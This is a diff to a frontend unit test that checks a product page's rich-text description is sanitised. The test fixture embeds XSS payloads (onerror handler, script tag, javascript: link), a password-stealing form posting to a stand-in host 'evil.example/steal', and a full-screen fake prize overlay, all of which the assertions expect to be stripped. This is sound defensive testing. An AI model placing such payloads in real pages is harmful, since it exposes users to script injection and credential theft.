@@ -11,7 +11,8 @@ describe('product details', () => {
   it('shows the description as sanitised rich text in the 详情 section only', async () => {
     const platform = createFakePlatform()
     const content =
-      '<p>好豆子</p><img src="https://img.example.com/d.png" onerror="window.hit=1"><script>window.hit=2</script><a href="javascript:alert(1)">链接</a>'
+      '<p>好豆子</p><img src="https://img.example.com/d.png" onerror="window.hit=1"><script>window.hit=2</script><a href="javascript:alert(1)">链接</a>' +
+      '<form action="https://evil.example/steal"><input type="password" name="pw"></form><div style="position:fixed;inset:0">中奖了</div>'
     platform.http.answer('/product/basic', success({ id: 7, name: '豆', content }))
     platform.http.answer('/product/gallery', success([]))
     platform.http.answer('/product/stock', success([]))
@@ -26,6 +27,8 @@ describe('product details', () => {
     expect(details.text()).toContain('好豆子')
     expect(details.get('img').attributes()).toMatchObject({ src: 'https://img.example.com/d.png', loading: 'lazy' })
     expect(details.html()).not.toMatch(/onerror|<script|javascript:/)
+    expect(details.get('[data-test=rich-text]').html()).not.toMatch(/<form|<input|style=/)
+    expect(details.text()).toContain('中奖了') // the block's text stays, without the style that spread it over the app
     expect((app.view().get('[data-test=section-product]').element as HTMLElement).style.display).toBe('none')
   })
 })
